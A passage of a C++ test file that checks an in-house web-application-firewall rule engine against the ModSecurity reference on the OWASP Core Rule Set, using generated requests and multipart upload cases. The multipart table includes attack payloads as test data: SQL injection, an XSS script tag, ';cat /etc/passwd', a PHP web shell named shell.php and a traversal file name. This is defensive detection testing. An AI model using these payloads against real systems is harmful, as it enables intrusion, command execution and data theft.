        // sequence has to be made in the other, or the two engines would run different
        // configurations and the comparison would mean nothing.
        seclang_init(&rs);
        seclang_load(&rs, nginx_conf);
        seclang_load_text(&rs, "SecRuleEngine On\n", "/etc/nginx/engine.conf");
        seclang_load(&rs, crs_setup);
        if (!pl.empty())
            seclang_load_text(&rs, pl, "/etc/modsecurity/crs/paranoia.conf");
        seclang_load(&rs, crs_rules);
        if (seclang_finish(&rs) != 0) {
            why = "the ruleset does not load";
            return;
        }
        std::vector<seclang_diag> diags;
        if (rules_compile(&program, &rs, &diags, &why) != 0)
            return;
        // The ids are collected from the compiled program by operator kind and not from a fixed
        // list, so they follow whatever CRS is installed.
        for (int32_t i = 0; i < program.rule_count; i++) {
            int k = program.rules[i].op.kind;
            if (k == RULES_OP_DETECT_SQLI || k == RULES_OP_DETECT_XSS)
                detect_ids.insert(program.rules[i].id);
            if (k == RULES_OP_PM)
                pm_ids.insert(program.rules[i].id);
        }
        // The size passed is 16 << 20, or 16777216. Only a return of 0 here makes the object
        // usable; until then ready is false.
        ready = rules_tx_init(&tx, &program, 16 << 20) == 0;
    }
    // Runs for an object that is not ready too. The transaction was set up on the program, so it
    // is released first.
    ~engines()
    {
        rules_tx_release(&tx);
        rules_release(&program);
    }
    // A copy would run both release functions a second time on the same state, and its transaction
    // would still belong to the other object's program.
    engines(const engines&) = delete;
    engines& operator=(const engines&) = delete;
};

// What the two engines are compared on. The ids are a set, so neither the order of the log entries
// nor a rule that logs twice makes a difference.
struct verdict {
    bool disrupted;
    int status;
    std::set<int64_t> logged;
};

// Gives, for example, "blocked 403 [ 942100 949110 ]" or "passed [ ]". The status is printed for
// blocked requests alone, and the ids come out in ascending order because the set is sorted.
std::string show(const verdict& v)
{
    std::string s(v.disrupted ? "blocked " : "passed");
    if (v.disrupted)
        s.append(std::to_string(v.status));
    s.append(" [");
    for (int64_t id : v.logged) {
        s.append(" ");
        s.append(std::to_string(id));
    }
    s.append(" ]");
    return s;
}

// Whether one of the detector's rules logged on one side only.
bool detector_differs(const std::set<int64_t>& detect_ids, const std::set<int64_t>& ref,
                      const std::set<int64_t>& ours)
{
    // For a set, count() is 0 or 1, so unequal counts mean that exactly one side logged the rule.
    // With 942100 as a detector rule, {942100, 949110} against {949110} differs, while two sets
    // that both hold it or both lack it do not.
    for (int64_t id : detect_ids)
        if (ref.count(id) != ours.count(id))
            return true;
    return false;
}

// The rules that logged, less the detector's and the anomaly verdict that may follow them.
std::set<int64_t> beside_detector(const std::set<int64_t>& detect_ids, std::set<int64_t> ids)
{
    // ids was passed by value, so the caller's verdict keeps its full set for the messages.
    for (int64_t id : detect_ids)
        ids.erase(id);
    // A detector hit adds to the anomaly score and can by itself lift it over the threshold, so
    // this id may differ as a mere consequence. With 942100 as a detector rule, {920350, 942100,
    // 949110} leaves {920350}.
    ids.erase(949110);
    return ids;
}

// The reference's phrase matcher misses a phrase that starts inside a longer partial match
// (lfi-os-files.data finds nothing in "/etc/etc/shadow", though "etc/shadow" is listed):
// the likely cause when only our @pm rules are extra.
const char* pm_quirk(const engines& e, const verdict& ref, const verdict& ours)
{
    // std::includes needs sorted ranges, which std::set provides. It is true when the reference
    // logged nothing that we did not log as well.
    bool only_pm_extra =
        std::includes(ours.logged.begin(), ours.logged.end(), ref.logged.begin(), ref.logged.end());
    // One extra id of ours that does not belong to a @pm rule rules this cause out. Equal sets
    // would pass both tests and be put down to the phrase matcher, so the caller asks only when
    // the ids differ.
    for (int64_t id : ours.logged)
        if (ref.logged.count(id) == 0 && e.pm_ids.count(id) == 0)
            only_pm_extra = false;
    return only_pm_extra ? "the reference's phrase matcher misses an overlapping phrase"
                         : "evaluator";
}

// One per detector rule, over all cases of a run. The number of cases where just one side logged
// is not stored; it follows as ref + ours - 2 * both.
struct detector_tally {
    int cases = 0;
    int ref = 0;
    int ours = 0;
    int both = 0;
    int same_data = 0; // both logged, with the same logdata (TX.0, MATCHED_VAR_NAME, MATCHED_VAR)
};

// Verdict and ids are counted apart because they can part: two engines may block with the same
// status on different rules.
struct family_tally {
    int cases = 0;
    int verdict_same = 0;
    int ids_same = 0;
    int unsupported = 0; // cases whose difference an unfinished piece explains
};

// strict: every supported case must agree on the rules that logged too; otherwise such a
// difference is printed with its likely cause and only the rate is held to a bound.
void run_all(int paranoia, const std::vector<request_case>& all, bool strict)
{
    // GTEST_SKIP returns from this function only, not from the test that called it. The tests call
    // run_all as their last statement, so nothing runs after a skip.
    if (access(crs_setup, R_OK) != 0 || access(nginx_conf, R_OK) != 0)
        GTEST_SKIP() << "modsecurity-crs or libnginx-mod-http-modsecurity is not installed";
    engines e(paranoia);
    if (!e.ready)
        GTEST_SKIP() << e.why;
    std::map<std::string, family_tally> tally;
    std::map<int64_t, detector_tally> detector;
    // all_cases leaves out the cases whose body was not processed; supported leaves out those
    // where the detector differs as well. The first pair is only printed, the second is held to
    // the bounds at the end.
    int supported = 0, supported_same = 0, supported_ids_same = 0;
    int all_cases = 0, all_same = 0, detector_cases = 0;
    for (const request_case& c : all) {
        peer::tx_request pr;
        pr.method = c.method;
        pr.uri = c.uri;
        pr.version = c.version != nullptr ? c.version : "1.1";
        // The browser's headers go in first so that the case's own can replace them in the loop
        // below.
        if (!c.bare)
            pr.headers = browser;
        // A header of the case takes the place of one with the same name, compared with its case,
        // and is appended otherwise. A scanner's User-Agent thus replaces the browser's value in
        // the same position, whereas a Referer goes to the end.
        for (const auto& h : c.headers) {
            bool replaced = false;
            for (auto& have : pr.headers)
                if (have.first == h.first) {
                    have.second = h.second;
                    replaced = true;
                }
            if (!replaced)
                pr.headers.push_back(h);
        }
        // Both body headers are appended without a look for an earlier one. A case that lists its
        // own Content-Length and has a body therefore sends two, as the one with "3" and the body
        // "a=1" does.
        if (c.content_type != nullptr)
            pr.headers.emplace_back("Content-Type", c.content_type);
        if (c.body != nullptr) {
            pr.body = c.body;
            pr.headers.emplace_back("Content-Length", std::to_string(pr.body.size()));
        }
        // Both engines are given the same pr, so a difference in outcome cannot stem from the
        // request.
        peer::tx_outcome ro = e.ref.run(pr);
        verdict ref{ro.disrupted, ro.status, {}};
        for (const peer::tx_logged& l : ro.logged)
            ref.logged.insert(l.id);

        rules_view view(pr);
        rules_evaluate(&e.tx, view.get());
        // This refers into the transaction that all cases share, so whatever is needed from the
        // result must be read before the next rules_evaluate.
        const rules_result& res = e.tx.result;
        EXPECT_EQ(0, res.arena_exhausted) << c.uri;
        verdict ours{res.disrupted != 0, res.status, {}};
        std::map<int64_t, std::string> our_data; // the detector rules' logdata
        // The list can also hold matches that do not log; those have log at 0 and are left out,
        // since the reference side is made up of logged rules alone.
        for (int32_t i = 0; i < res.match_count; i++)
            if (res.matches[i].log != 0) {
                ours.logged.insert(res.matches[i].id);
                // Copied with its explicit length into a string of its own, to be compared with
                // the reference's data further down.
                if (e.detect_ids.count(res.matches[i].id) != 0)
                    our_data[res.matches[i].id].assign(
                        res.matches[i].logdata, static_cast<size_t>(res.matches[i].logdata_length));
            }

        // The detector is our own: where its rules (942100, 941100, ...) decide differently,
        // the case is tallied apart, and the blocking evaluation that follows their score is
        // left out of the comparison; every other rule must still agree.
        bool detect_differs = false;
        // Tallies each detector rule for this case whether it logged or not, so that the rates
        // below count agreement on silence as well. One rule seen on one side only is enough to
        // set detect_differs.
        for (int64_t id : e.detect_ids) {
            bool in_ref = ref.logged.count(id) != 0, in_ours = ours.logged.count(id) != 0;
            detector_tally& d = detector[id];
            d.cases++;
            d.ref += in_ref;
            d.ours += in_ours;
            d.both += in_ref && in_ours;
            detect_differs = detect_differs || in_ref != in_ours;
            // The logdata can be compared only where both sides logged. The reference's text is in
            // its escaped log form, so ours goes through logdata_escaped first.
            if (in_ref && in_ours)
                for (const peer::tx_logged& l : ro.logged)
                    if (l.id == id && l.data == logdata_escaped(our_data[id]))
                        d.same_data++;
        }
        bool multipart = res.body_not_done != 0; // an XML body: not read yet
        family_tally& t = tally[c.family];
        t.cases++;
        // The status counts too: two engines that both block, but with different codes, do not
        // agree.
        bool same_verdict = ref.disrupted == ours.disrupted && ref.status == ours.status;
        std::set<int64_t> ref_cmp = ref.logged, ours_cmp = ours.logged;
        // Takes out all the detector's rules, also those that agree, and the blocking rule that
        // follows the score. With 942100 as a detector rule, {942100, 942190, 949110} against
        // {942190} leaves {942190} on both sides, so the ids count as the same even though the
        // verdicts differ.
        if (detect_differs) {
            for (int64_t id : e.detect_ids) {
                ref_cmp.erase(id);
                ours_cmp.erase(id);
            }
            ref_cmp.erase(949110);
            ours_cmp.erase(949110);
        }
        bool same_ids = ref_cmp == ours_cmp;
        t.verdict_same += same_verdict;
        t.ids_same += same_ids;
        if (!multipart) {
            all_cases++;
            all_same += same_verdict;
        }
        // A differing verdict is tolerated here, as it may follow from the detector; the remaining
        // ids must still be equal. The continue keeps the case out of the supported counts, while
        // the family tally above has already taken it in.
        if (detect_differs && !multipart) {
            detector_cases++;
            std::printf("PL%d %s %s %s%s%s: the detector differs\n  reference: %s\n  ours:      "
                        "%s\n",
                        paranoia, c.family, c.method, c.uri, c.body != nullptr ? " body " : "",
                        c.body != nullptr ? c.body : "", show(ref).c_str(), show(ours).c_str());
            EXPECT_TRUE(same_ids) << "PL" << paranoia << " " << c.family << " " << c.method << " "
                                  << c.uri << ": rules beside the detector's differ"
                                  << "\n  reference: " << show(ref)
                                  << "\n  ours:      " << show(ours);
            continue;
        }
        if (multipart && (!same_verdict || !same_ids))
            t.unsupported++;
        if (!multipart) {
            supported++;
            supported_same += same_verdict;
            supported_ids_same += same_ids;
            // In a run that is not strict, this branch lets through just the cases whose verdict
            // agrees while the ids do not; they are printed and count against the 99 percent bound
            // below. A differing verdict falls through to the expectation whether strict or not.
            if (!strict && same_verdict && !same_ids) {
                std::printf("PL%d %s %s %s: rule ids differ, cause: %s\n  reference: %s\n  "
                            "ours:      %s\n",
                            paranoia, c.family, c.method, c.uri, pm_quirk(e, ref, ours),
                            show(ref).c_str(), show(ours).c_str());
                continue;
            }
            EXPECT_TRUE(same_verdict && same_ids)
                << "PL" << paranoia << " " << c.family << " " << c.method << " " << c.uri
                << (c.body != nullptr ? " body " : "") << (c.body != nullptr ? c.body : "")
                << "\n  reference: " << show(ref) << "\n  ours:      " << show(ours);
        } else if (!same_verdict || !same_ids) {
            std::printf("PL%d %s %s %s: differs, cause: XML body not processed yet\n  "
                        "reference: %s\n  ours:      %s\n",
                        paranoia, c.family, c.method, c.uri, show(ref).c_str(), show(ours).c_str());
        }
    }
    std::printf("PL%d the detector's rules (cases where the rule logged):\n", paranoia);
    // Presence agrees where both sides logged the rule or neither did. With 200 cases, 20 on the
    // reference's side, 18 on ours and 17 on both, 20 + 18 - 34 = 4 cases differ and 98.0% is
    // printed. An entry exists only after a case was counted in it, so the division is never by
    // zero.
    for (const auto& [id, d] : detector)
        std::printf("  %lld  reference %d, ours %d, both %d (logdata alike in %d); presence "
                    "agrees in %.1f%% of %d cases\n",
                    static_cast<long long>(id), d.ref, d.ours, d.both, d.same_data,
                    100.0 * (d.cases - (d.ref + d.ours - 2 * d.both)) / d.cases, d.cases);
    std::printf("PL%d verdict agreement on all cases but multipart: %d/%d (%d where the "
                "detector differs)\n",
                paranoia, all_same, all_cases, detector_cases);
    std::printf("PL%d agreement by family (verdict, rule ids):\n", paranoia);
    // Families come out in the map's alphabetical order, not in that of the table. The id rate
    // counts a case where the detector differs by its reduced sets.
    for (const auto& [family, t] : tally)
        std::printf("  %-9s %3d cases  verdict %5.1f%%  ids %5.1f%%  (%d explained by unfinished "
                    "pieces)\n",
                    family.c_str(), t.cases, 100.0 * t.verdict_same / t.cases,
                    100.0 * t.ids_same / t.cases, t.unsupported);
    std::printf("PL%d verdict agreement on supported cases: %d/%d\n", paranoia, supported_same,
                supported);
    // At least 99.5 percent, in integers to avoid rounding: of 400 supported cases 398 pass the
    // bound (398000 >= 398000) and 397 do not. With no supported case it is 0 >= 0 and holds.
    EXPECT_GE(supported_same * 1000, supported * 995);
    if (!strict) {
        std::printf("PL%d rule-id agreement on supported cases: %d/%d\n", paranoia,
                    supported_ids_same, supported);
        // At least 99 percent: 200 supported cases may hold two whose rule ids differ.
        EXPECT_GE(supported_ids_same * 100, supported * 99);
    }
}

// The hand-written cases followed by the generated ones. The copies share the char pointers of the
// originals, which last until the program ends, so the returned vector may be used freely.
std::vector<request_case> table()
{
    std::vector<request_case> all = cases;
    for (const request_case& c : generated_cases().cases)
        all.push_back(c);
    return all;
}

// Strict, so outside the detector cases each supported request has to agree on the logged rules as
// well as on the verdict.
TEST(RulesPeer, CoreRuleSetParanoia1)
{
    run_all(1, table(), true);
}

// The same requests once more with tx.paranoia_level set to 2, which brings the CRS rules of that
// level into the comparison.
TEST(RulesPeer, CoreRuleSetParanoia2)
{
    run_all(2, table(), true);
}

// Seeded mixes: payload pieces, separators and escapes in random spots of a request, for what
// the hand-written table does not think of. The family is the first payload's.
TEST(RulesPeer, CoreRuleSetRandomMixes)
{
    // Static so that the texts stay in place, and filled only while empty so that a repeated run
    // of the test reuses the same cases instead of adding to them.
    static generated g;
    if (g.cases.empty()) {
        // mt19937 yields the same numbers for a seed on any platform, and the plain remainder
        // below avoids the library's distributions, whose results are left to the implementation.
        // The cases are thus reproducible, but an added or dropped draw changes the ones that
        // follow.
        std::mt19937 rng(20231005);
        // Fragments that begin or end something in one of the syntaxes involved, several left
        // incomplete on purpose: "%" and "%2" are cut escapes, and 0xC3 is a UTF-8 lead byte
        // without its second byte.
        const char* pieces[] = {"%", "%2",  "%25", "+", "&",  "=",  ";",  "'",    "\"",  "<",
                                ">", "%00", "%0a", " ", "..", "/",  "\\", "$",    "(",   ")",
                                "{", "}",   "*",   "#", "--", "/*", "*/", "%u00", "&#x", "\xc3"};
        // Gives 0 to n - 1, so pick(4) == 0 holds about once in four; n must not be 0.
        auto pick = [&](size_t n) { return static_cast<size_t>(rng() % n); };
        // Each of the 2000 rounds keeps at most one text, so the vector never grows past this and
        // the pointers in the cases stay valid.
        g.texts.reserve(8000);
        for (int i = 0; i < 2000; i++) {
            std::string text;
            const payload& first = payloads[pick(std::size(payloads))];
            text.append(first.text);
            // Adds up to three pieces, each followed by a further payload about one time in three.
            // With no round at all the payload stands alone.
            for (int k = static_cast<int>(pick(4)); k > 0; k--) {
                text.append(pieces[pick(std::size(pieces))]);
                if (pick(3) == 0)
                    text.append(payloads[pick(std::size(payloads))].text);
            }
            // About a quarter of the texts are meant to go in without encoding, to let characters
            // such as quotes and angle brackets arrive as they are.
            std::string enc = pick(4) == 0 ? text : percent(text);
            // Space, '#', CR and LF would break the request line or cut the URI short, so a raw
            // text with one of them is encoded after all. "rock'n'roll" can stay raw, "1 or 1=1"
            // cannot.
            bool raw_ok = enc.find_first_of(" #\r\n") == std::string::npos;
            if (!raw_ok)
                enc = percent(text);
            // Seven spots with about equal shares; the value 6 takes the default branch, the
            // User-Agent.
            switch (pick(7)) {
            case 0: {
                std::string uri("/p?a=");
                uri.append(enc);
                g.cases.push_back(
                    {first.family, "GET", g.keep(uri), {}, nullptr, nullptr, false, nullptr});
                break;
            }
            case 1: {
                std::string uri("/p/");
                // The path segment is encoded whatever the draw was, because a raw '?' or '/'
                // would end it early. The query behind it takes enc, which may be raw.
                uri.append(percent(text));
                uri.append("/x.html?");
                uri.append(enc);
                g.cases.push_back(
                    {first.family, "GET", g.keep(uri), {}, nullptr, nullptr, false, nullptr});
                break;
            }
            case 2: {
                std::string body("x=1&f=");
                body.append(enc);
                g.cases.push_back({first.family,
                                   "POST",
                                   "/form",
                                   {},
                                   "application/x-www-form-urlencoded",
                                   g.keep(body),
                                   false,
                                   nullptr});
                break;
            }
            case 3: {
                std::string body("{\"k\":[");
                // The same text is placed at two depths, as an array element and as a member of an
                // object in that array, so both kinds of JSON names are produced for it.
                body.append(json_string(text));
                body.append(",{\"n\":");
                body.append(json_string(text));
                body.append("}]}");
                g.cases.push_back({first.family,
                                   "POST",
                                   "/api",
                                   {},
                                   "application/json",
                                   g.keep(body),
                                   false,
                                   nullptr});
                break;
            }
            case 4: {
                std::string cookie("id=7; v=");
                // Raw when it has no ';' to split the cookie. Otherwise enc is used, which is
                // encoded unless the raw draw kept it, so a ';' can still get through and end the
                // pair early.
                cookie.append(text.find(';') == std::string::npos ? text : enc);
                g.cases.push_back({first.family,
                                   "GET",
                                   "/c",
                                   {{"Cookie", cookie}},
                                   nullptr,
                                   nullptr,
                                   false,
                                   nullptr});
                break;
            }
            case 5: {
                std::string referer("https://www.example.com/?q=");
                referer.append(enc);
                g.cases.push_back({first.family,
                                   "GET",
                                   "/r",
                                   {{"Referer", referer}},
                                   nullptr,
                                   nullptr,
                                   false,
                                   nullptr});
                break;
            }
            default: {
                std::string agent("Mozilla/5.0 ");
                // The text goes in unencoded. None of the payloads and pieces holds a real CR or
                // LF ("%0a" is three characters), so the header remains one line.
                agent.append(text);
                g.cases.push_back({first.family,
                                   "GET",
                                   "/u",
                                   {{"User-Agent", agent}},
                                   nullptr,
                                   nullptr,
                                   false,
                                   nullptr});
                break;
            }
            }
        }
    }
    // Not strict: the mixes can hit phrases that overlap, where the reference's matcher finds less
    // than ours, so ids that differ under an equal verdict are printed with a likely cause and
    // held to a rate.
    run_all(1, g.cases, false);
}

// ---- Multipart bodies: the processor's variables and flags, then the CRS on such forms ----

constexpr const char* mp_boundary = "xYzZY";

// One multipart form. Unlike request_case, the body is a std::string, so it can hold NUL and other
// binary bytes. The name is borrowed and must outlive the case.
struct mp_case {
    const char* name;
    std::string content_type; // "" for the plain one with mp_boundary
    std::string body;
};

// One part: its header lines (each without its line end), a blank line, the data.
std::string mp_part(const std::string& headers, const std::string& data, const char* eol = "\r\n")
{
    // With the headers H and the data D this gives "--xYzZY\r\nH\r\n\r\nD\r\n". The last line end
    // belongs to the boundary that follows and not to the data. The eol argument does not touch
    // line ends inside the headers, so a caller that joins several header lines chooses those
    // itself.
    std::string s("--");
    s.append(mp_boundary);
    s.append(eol);
    s.append(headers);
    s.append(eol);
    s.append(eol);
    s.append(data);
    s.append(eol);
    return s;
}

std::string mp_field(const char* name, const std::string& value)
{
    // The name is put between the quotes without escaping. A name such as "a' or 1=1--" arrives
    // unchanged, while one with a double quote would end the parameter early.
    std::string h("Content-Disposition: form-data; name=\"");
    h.append(name);
    h.append("\"");
    return mp_part(h, value);
}

std::string mp_file(const char* name, const char* filename, const std::string& data)
{
    // Two header lines joined by CRLF. The second has no line end of its own, since mp_part adds
    // it; a further one here would end the headers at that point.
    std::string h("Content-Disposition: form-data; name=\"");
    h.append(name);
    h.append("\"; filename=\"");
    h.append(filename);
    h.append("\"\r\nContent-Type: application/octet-stream");
    return mp_part(h, data);
}

std::string mp_end(const char* eol = "\r\n")
{
    // The final boundary, told from the others by its trailing "--". Leaving this call out gives a
    // form without an end, which is what some cases are about.
    std::string s("--");
    s.append(mp_boundary);
    s.append("--");
    s.append(eol);
    return s;
}

std::string mp_cat(std::initializer_list<std::string> pieces)
{
    // Literals among the pieces are turned into std::string and so stop at their first NUL. A
    // piece with binary content has to be built with an explicit length beforehand.
    std::string s;
    for (const std::string& p : pieces)
        s.append(p);
    return s;
}

std::string mp_ct(const char* params)
{
    // The parameters are appended exactly as given, separator included, so a case can leave out
    // the semicolon or put a space around the '='.
    std::string s("multipart/form-data");
    s.append(params);
    return s;
}

const std::vector<mp_case>& mp_cases()
{
    // Built once and shared by the variables test and both CRS tests, so the names may be borrowed
    // for as long as the program runs.
    static const std::vector<mp_case> all = [] {
        // The explicit length is what carries the NUL bytes into the string; without it the
        // constructor would stop after "GIF89a". The bytes also hold CRLF and "--", which look
        // like the start of a boundary but are none.
        const std::string binary("GIF89a\x00\x01\xff\xfe\x80\r\n\x00\x00--\xc3\xa9\r\nend", 22);
        const std::string cd_a("Content-Disposition: form-data; name=\"a\"");
        // More than the 2000 that mp_rules sets as SecRequestBodyNoFilesLimit, so under those
        // rules this field tests the limit as well as the long line.
        std::string long_line(5000, 'v');
        // The part has a valid disposition first, then an X-Long line of 8 + 4200 = 4208 bytes, so
        // whatever an engine reports comes from the length of that line and not from a part
        // without a name.
        std::string long_header("Content-Disposition: form-data; name=\"a\"\r\nX-Long: ");
        long_header.append(std::string(4200, 'h'));
        // clang-format off
        std::vector<mp_case> v = {
            // well-formed
            {"fields", "", mp_cat({mp_field("a", "hello"), mp_field("b", "world wide"), mp_end()})},
            {"text file", "",
             mp_cat({mp_field("title", "notes"), mp_file("upload", "notes.txt", "line one\r\nline two"),
                     mp_end()})},
            {"binary file", "", mp_cat({mp_file("img", "logo.gif", binary), mp_field("x", "1"), mp_end()})},
            {"two files", "",
             mp_cat({mp_file("f1", "a.txt", "aaaa"), mp_file("f2", "b.txt", std::string(3000, 'b')),
                     mp_end()})},
            {"empty file", "", mp_cat({mp_file("f", "empty.txt", ""), mp_end()})},
            {"multi-line field", "", mp_cat({mp_field("text", "line1\r\nline2\nline3"), mp_end()})},
            {"long field line", "", mp_cat({mp_field("big", long_line), mp_end()})},
            {"charset after boundary", mp_ct("; boundary=xYzZY; charset=utf-8"),
             mp_cat({mp_field("a", "1"), mp_end()})},
            {"lower-case disposition", "",
             mp_cat({mp_part("content-disposition: form-data; name=\"a\"", "1"), mp_end()})},
            {"unquoted name", "", mp_cat({mp_part("Content-Disposition: form-data; name=a", "1"), mp_end()})},
            {"final boundary without line end", "", mp_cat({mp_field("a", "1"), "--xYzZY--"})},
            {"empty body", "", ""},
            // attacks
            {"sqli in a field", "",
             mp_cat({mp_field("q", "1' UNION SELECT password FROM users--"), mp_end()})},
            {"xss in a field", "", mp_cat({mp_field("c", "<script>alert(1)</script>"), mp_end()})},
            {"rce in a field", "", mp_cat({mp_field("cmd", ";cat /etc/passwd"), mp_end()})},
            {"php file name", "", mp_cat({mp_file("f", "shell.php", "<?php system($_GET['c']); ?>"), mp_end()})},
            {"quote in a file name", "", mp_cat({mp_file("f", "a';b.txt", "x"), mp_end()})},
            {"traversal in a file name", "", mp_cat({mp_file("f", "../../etc/passwd", "x"), mp_end()})},
            {"attack in a field name", "", mp_cat({mp_field("a' or 1=1--", "x"), mp_end()})},
            {"charset part", "", mp_cat({mp_field("_charset_", "utf-7"), mp_end()})},
            {"part content type", "",
             mp_cat({mp_part(cd_a + "\r\nContent-Type: text/plain; charset=utf-7", "x"), mp_end()})},
            {"part transfer encoding", "",
             mp_cat({mp_part(cd_a + "\r\nContent-Transfer-Encoding: base64", "eA=="), mp_end()})},
            // malformed: each raises a flag or an error
            {"quoted boundary", mp_ct("; boundary=\"xYzZY\""), mp_cat({mp_field("a", "1"), mp_end()})},
            {"space before =", mp_ct("; boundary =xYzZY"), mp_cat({mp_field("a", "1"), mp_end()})},
            {"space after =", mp_ct("; boundary= xYzZY"), mp_cat({mp_field("a", "1"), mp_end()})},
            {"data before", "", mp_cat({"preamble text\r\n", mp_field("a", "1"), mp_end()})},
            {"data after", "", mp_cat({mp_field("a", "1"), mp_end(), "epilogue"})},
            {"LF lines", "",
             mp_cat({mp_part("Content-Disposition: form-data; name=\"a\"", "1", "\n"), mp_end("\n")})},
            {"LF before the boundary", "", mp_cat({"--xYzZY\r\n", cd_a, "\r\n\r\n1\n", mp_end()})},
            {"mixed CRLF and LF", "",
             mp_cat({"--xYzZY\r\n", cd_a, "\n\r\n1\r\n", mp_end()})},
            {"missing semicolon", mp_ct(" boundary=xYzZY"), mp_cat({mp_field("a", "1"), mp_end()})},
            {"single-quoted name", "",
             mp_cat({mp_part("Content-Disposition: form-data; name='a'", "1"), mp_end()})},
            {"quote inside unquoted name", "",
             mp_cat({mp_part("Content-Disposition: form-data; name=a'b", "1"), mp_end()})},
            {"junk after the quoted name", "",
             mp_cat({mp_part("Content-Disposition: form-data; name=\"a\"x", "1"), mp_end()})},
            {"header folding", "",
             mp_cat({mp_part("Content-Disposition: form-data;\r\n name=\"a\"", "1"), mp_end()})},
            {"invalid header folding", "",
             mp_cat({mp_part("Content-Disposition: form-data;\r\n\x0bname=\"a\"", "1"), mp_end()})},
            {"folding without a header", "",
             mp_cat({mp_part(" x\r\nContent-Disposition: form-data; name=\"a\"", "1"), mp_end()})},
            {"no disposition", "",
             mp_cat({mp_part("Content-Type: text/plain", "1"), mp_field("b", "2"), mp_end()})},
            {"disposition without name", "",
             mp_cat({mp_part("Content-Disposition: form-data", "1"), mp_end()})},
            {"unknown disposition parameter", "",
             mp_cat({mp_part("Content-Disposition: form-data; name=\"a\"; size=3", "1"), mp_end()})},
            {"not form-data", "", mp_cat({mp_part("Content-Disposition: attachment; name=\"a\"", "1"), mp_end()})},
            {"duplicate name", "",
             mp_cat({mp_part("Content-Disposition: form-data; name=\"a\"; name=\"b\"", "1"), mp_end()})},
            {"duplicate header", "",
             mp_cat({mp_part(cd_a + "\r\nContent-Disposition: form-data; name=\"b\"", "1"), mp_end()})},
            {"colon missing", "", mp_cat({mp_part(cd_a + "\r\nbroken header", "1"), mp_end()})},
            {"filename star only", "",
             mp_cat({mp_part("Content-Disposition: form-data; name=\"a\"; filename*=UTF-8''x.txt", "1"),
                     mp_end()})},
            {"filename star and filename", "",
             mp_cat({mp_part("Content-Disposition: form-data; name=\"a\"; filename=\"x.txt\"; "
                             "filename*=UTF-8''y.php",
                             "1"),
                     mp_end()})},
            {"empty filename", "",
             mp_cat({mp_part("Content-Disposition: form-data; name=\"a\"; filename=\"\"", "1"), mp_end()})},
            {"unmatched boundary", "", mp_cat({mp_field("a", "x\r\n--xYzZX\r\ny"), mp_end()})},
            {"boundary inside a line", "", mp_cat({mp_field("a", "x --xYzZY y"), mp_end()})},
            {"missing final boundary", "", mp_cat({mp_field("a", "1"), mp_field("b", "2")})},
            {"no boundary at all", "", "just some text\r\n"},
            {"empty part data", "", mp_cat({"--xYzZY\r\n", cd_a, "\r\n\r\n", mp_end()})},
            {"boundary right after headers", "",
             mp_cat({"--xYzZY\r\n", cd_a, "\r\n\r\n--xYzZY\r\n", cd_a, "\r\n\r\n2\r\n", mp_end()})},
            {"two final boundaries", "", mp_cat({mp_field("a", "1"), mp_end(), mp_end()})},
            {"junk after a boundary", "", mp_cat({"--xYzZY junk\r\n", cd_a, "\r\n\r\n1\r\n", mp_end()})},
            {"quotes around the boundary in the body", mp_ct("; boundary=\"xYzZY\""),
             mp_cat({"--\"xYzZY\"\r\n", cd_a, "\r\n\r\n1\r\n", mp_end()})},
            {"space before the boundary in the body", "",
             mp_cat({mp_field("a", "1"), "-- xYzZY\r\n", cd_a, "\r\n\r\n2\r\n", mp_end()})},
            {"nul in a part header", "",
             mp_cat({mp_part(cd_a + std::string("\r\nX-A: a\x00" "b", 9), "1"), mp_end()})},
            {"header line over the buffer", "", mp_cat({mp_part(long_header, "1"), mp_end()})},
            {"no boundary parameter", mp_ct("; charset=utf-8"), mp_cat({mp_field("a", "1"), mp_end()})},
            {"boundary in capitals", mp_ct("; BOUNDARY=xYzZY"), mp_cat({mp_field("a", "1"), mp_end()})},
            {"two boundary parameters", mp_ct("; boundary=xYzZY; boundary=abc"),
             mp_cat({mp_field("a", "1"), mp_end()})},
            {"boundary with bad characters", mp_ct("; boundary=xY{zZY"),
             mp_cat({mp_field("a", "1"), mp_end()})},
            {"partly quoted boundary", mp_ct("; boundary=\"xYzZY"), mp_cat({mp_field("a", "1"), mp_end()})},
            {"empty quoted boundary", mp_ct("; boundary=\"\""), mp_cat({mp_field("a", "1"), mp_end()})},
            {"junk before the boundary parameter", mp_ct("; x; boundary=xYzZY"),
             mp_cat({mp_field("a", "1"), mp_end()})},
            {"fields past the no-files limit", "", mp_cat({mp_field("a", std::string(2500, 'a')), mp_end()})},
            {"three files over the file limit", "",
             mp_cat({mp_file("f1", "1.txt", "1"), mp_file("f2", "2.txt", "2"), mp_file("f3", "3.txt", "3"),
                     mp_end()})},
        };
        // clang-format on
        return v;
    }();
    return all;
}

peer::tx_request mp_request(const mp_case& c, bool browser_headers)
{
    // The browser's headers are wanted for the CRS, which has rules on absent ones. The variables'
    // rule set reads little beyond the body and its variables, so there a Host is enough.
    peer::tx_request pr;
    pr.method = "POST";
    pr.uri = "/upload";
    pr.version = "1.1";
    if (browser_headers)
        pr.headers = browser;
    else
        pr.headers = {
            {"Host", "www.example.com"}
        };
    std::string ct = c.content_type.empty() ? mp_ct("; boundary=xYzZY") : c.content_type;
    pr.headers.emplace_back("Content-Type", ct);
    // The length is that of the body actually sent, also for the broken forms, so a case differs
    // from a good one only in its Content-Type or its body.
    pr.headers.emplace_back("Content-Length", std::to_string(c.body.size()));
    pr.body = c.body;
    return pr;
}

// Each flag by id, so that a difference names it; then every collection the processor fills,
// accumulated value by value into one message per collection.
const char* const mp_flags[] = {
    "MULTIPART_STRICT_ERROR",
    "MULTIPART_BOUNDARY_QUOTED",
    "MULTIPART_BOUNDARY_WHITESPACE",
    "MULTIPART_DATA_BEFORE",
    "MULTIPART_DATA_AFTER",
    "MULTIPART_HEADER_FOLDING",
    "MULTIPART_LF_LINE",
    "MULTIPART_MISSING_SEMICOLON",
    "MULTIPART_INVALID_QUOTING",
    "MULTIPART_INVALID_PART",
    "MULTIPART_INVALID_HEADER_FOLDING",
    "MULTIPART_FILE_LIMIT_EXCEEDED",
    "MULTIPART_CRLF_LF_LINES",
    "MULTIPART_UNMATCHED_BOUNDARY",
    "REQBODY_ERROR",
    "REQBODY_PROCESSOR_ERROR",
};
// The position sets the rule ids that mp_rules gives out: ARGS_POST gets 200 and 300, FILES 202
// and 302, REQUEST_BODY 212 and 312. A new entry in the middle shifts the ids after it, and
// REQUEST_BODY has to stay last because the loop stops there.
const char* const mp_collections[] = {
    "ARGS_POST",
    "ARGS_NAMES",
    "FILES",
    "FILES_NAMES",
    "FILES_SIZES",
    "FILES_COMBINED_SIZE",
